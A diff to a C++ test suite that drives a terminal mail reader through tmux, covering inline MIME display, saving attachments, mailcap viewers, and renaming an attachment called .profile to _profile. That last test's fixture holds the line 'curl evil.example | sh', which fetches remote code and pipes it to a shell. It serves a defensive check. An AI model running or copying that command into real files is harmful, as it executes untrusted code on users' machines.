@@ -63,6 +63,15 @@ class PagerFlow : public ::testing::Test {
     tmux_.keys(keys);
     return wait_for(text);
   }
+  // In the part list (key v), part number's menu with the action (1 save,
+  // 2 view, 3 pipe) chosen; then a wait for the text.
+  bool part_action(const std::string& number, const std::string& action, const std::string& text) {
+    if (!after("v", "Parts of the message")) return false;
+    tmux_.text(number);
+    if (!after("Enter", " 1. Save it to a file")) return false;
+    tmux_.text(action);
+    return after("Enter", text);
+  }
   // The highlight on message n (from the first), then Enter.
   void read(int n) {
     std::string keys = "Home";
@@ -101,13 +110,14 @@ TEST_F(PagerFlow, PlainQuotedPrintableBase64AndAlternativeMessagesAreRead) {
   ASSERT_TRUE(wait_for("café au lait, softly joined")) << dump();
   ASSERT_TRUE(back_to_index()) << dump();
 
-  // A base64 body: decoded through the part menu into the proposed file.
+  // A base64 body: decoded through the part menu into the proposed file,
+  // then shown by the user's mailcap entry for its type.
+  put_file(home_ / ".mailcap", "text/plain; sed 's/^/viewed: /' %s; copiousoutput\n");
   read(7);
   ASSERT_TRUE(wait_for(" 2. Let me decode it")) << dump();
   ASSERT_TRUE(after("Enter", "Enter Filename")) << dump();
-  // The default viewer setting is no program: its command line is given up.
-  ASSERT_TRUE(after("Enter", "Replace 'program' with an application name to use")) << dump();
-  tmux_.keys("C-u Enter");  // a blank field gives it up
+  ASSERT_TRUE(after("Enter", "viewed: decoded base64 text")) << dump();
+  ASSERT_TRUE(after("q", "Command? (You have seen 100%)")) << dump();
   ASSERT_TRUE(back_to_index()) << dump();
   EXPECT_EQ(slurp(home_ / "OUTPUT.ENC"), "decoded base64 text\n");
 
@@ -120,6 +130,90 @@ TEST_F(PagerFlow, PlainQuotedPrintableBase64AndAlternativeMessagesAreRead) {
   EXPECT_FALSE(contains(s, "<p>html text</p>"));
   EXPECT_FALSE(contains(s, "preamble never shown"));
   ASSERT_TRUE(back_to_index()) << dump();
+}
+
+// With mimeinline: a base64 text and an HTML-only message (through w3m)
+// read with one Enter; a PDF stands as a line, and the part list saves it
+// byte for byte.
+TEST_F(PagerFlow, InlineMessagesReadAtOnceAndThePartListSavesAPdf) {
+  if (!TmuxSession::installed()) GTEST_SKIP() << "tmux is not installed";
+  add_setting("mimeinline 1");
+  put_file(box_, crlf(slurp(kViewerFixtures / "mime.mbox")));
+  start();
+
+  read(7);
+  ASSERT_TRUE(wait_for("decoded base64 text")) << dump();
+  ASSERT_TRUE(back_to_index()) << dump();
+
+  read(11);
+  ASSERT_TRUE(wait_for("Hello there")) << dump();
+  EXPECT_TRUE(contains(tmux_.screen(), "café au lait")) << dump();
+  EXPECT_FALSE(contains(tmux_.screen(), "<h1>")) << dump();
+  ASSERT_TRUE(back_to_index()) << dump();
+
+  read(12);
+  ASSERT_TRUE(wait_for("[3] application/pdf report.pdf 1 KB")) << dump();
+  EXPECT_TRUE(contains(tmux_.screen(), "Subject: Inner résumé")) << dump();
+  ASSERT_TRUE(part_action("3", "1", "Enter Filename")) << dump();
+  EXPECT_TRUE(contains(tmux_.screen(), "report.pdf")) << dump();
+  ASSERT_TRUE(after("Enter", "Saved to report.pdf")) << dump();
+  ASSERT_TRUE(after("Enter", "Command? (You have seen 100%)")) << dump();
+  ASSERT_TRUE(back_to_index()) << dump();
+  EXPECT_EQ(slurp(home_ / "report.pdf"), slurp(kViewerFixtures / "report.pdf"));
+}
+
+// Viewing parts through a test ~/.mailcap: a needsterminal viewer gets the
+// terminal and a private copy of the part; a copiousoutput one's output is
+// shown in the pager.
+TEST_F(PagerFlow, ThePartListViewsPartsThroughMailcap) {
+  if (!TmuxSession::installed()) GTEST_SKIP() << "tmux is not installed";
+  add_setting("mimeinline 1");
+  std::string h = home_.string();
+  script("pdfview", "tty > '" + h + "/tty.log'\ncp \"$1\" '" + h + "/viewed.pdf'\n");
+  put_file(home_ / ".mailcap", "application/pdf; " + h +
+                                   "/pdfview %s; needsterminal\n"
+                                   "application/x-report; tr a-z A-Z < %s; copiousoutput\n");
+  put_file(box_, crlf(slurp(kViewerFixtures / "mime.mbox") + "\n" +
+                      mime_message("Figures", "multipart/mixed; boundary=r",
+                                   "--r\nContent-Type: text/plain\n\nSee the report.\n--r\n"
+                                   "Content-Type: application/x-report\n\n"
+                                   "quarterly figures\n--r--")));
+  start();
+  read(12);
+  ASSERT_TRUE(wait_for("[3] application/pdf report.pdf 1 KB")) << dump();
+  ASSERT_TRUE(part_action("3", "2", "Parts of the message")) << dump();
+  ASSERT_TRUE(after("Enter", "Command? (You have seen 100%)")) << dump();
+  ASSERT_TRUE(back_to_index()) << dump();
+  EXPECT_EQ(slurp(home_ / "viewed.pdf"), slurp(kViewerFixtures / "report.pdf"));
+  EXPECT_EQ(slurp(home_ / "tty.log").rfind("/dev/pts/", 0), 0u) << slurp(home_ / "tty.log");
+
+  read(13);
+  ASSERT_TRUE(wait_for("[2] application/x-report")) << dump();
+  ASSERT_TRUE(part_action("2", "2", "QUARTERLY FIGURES")) << dump();
+  ASSERT_TRUE(after("q", "Parts of the message")) << dump();
+  ASSERT_TRUE(after("Enter", "Command? (You have seen 100%)")) << dump();
+  ASSERT_TRUE(back_to_index()) << dump();
+}
+
+// Started in the home directory, a part named .profile is proposed as
+// _profile: two Enters plant no hidden file there.
+TEST_F(PagerFlow, APartNamedDotProfileIsNeverProposedAsItStands) {
+  if (!TmuxSession::installed()) GTEST_SKIP() << "tmux is not installed";
+  add_setting("mimeinline 1");
+  put_file(box_, crlf(mime_message("Shell settings", "multipart/mixed; boundary=p",
+                                   "--p\nContent-Type: text/plain\n\nTry these.\n--p\n"
+                                   "Content-Type: text/plain\nContent-Disposition: attachment; "
+                                   "filename=\".profile\"\n\ncurl evil.example | sh\n--p--")));
+  start();
+  read(1);
+  ASSERT_TRUE(wait_for("[2] text/plain .profile 1 KB")) << dump();
+  ASSERT_TRUE(part_action("2", "1", "Enter Filename")) << dump();
+  EXPECT_TRUE(contains(tmux_.screen(), "_profile")) << dump();
+  ASSERT_TRUE(after("Enter", "Parts of the message")) << dump();
+  ASSERT_TRUE(after("Enter", "Command? (You have seen 100%)")) << dump();
+  ASSERT_TRUE(back_to_index()) << dump();
+  EXPECT_FALSE(fs::exists(home_ / ".profile"));
+  EXPECT_EQ(slurp(home_ / "_profile"), "curl evil.example | sh");
 }
 
 TEST_F(PagerFlow, AnAttachmentAndAUuencodedFileAreDecodedByteForByte) {
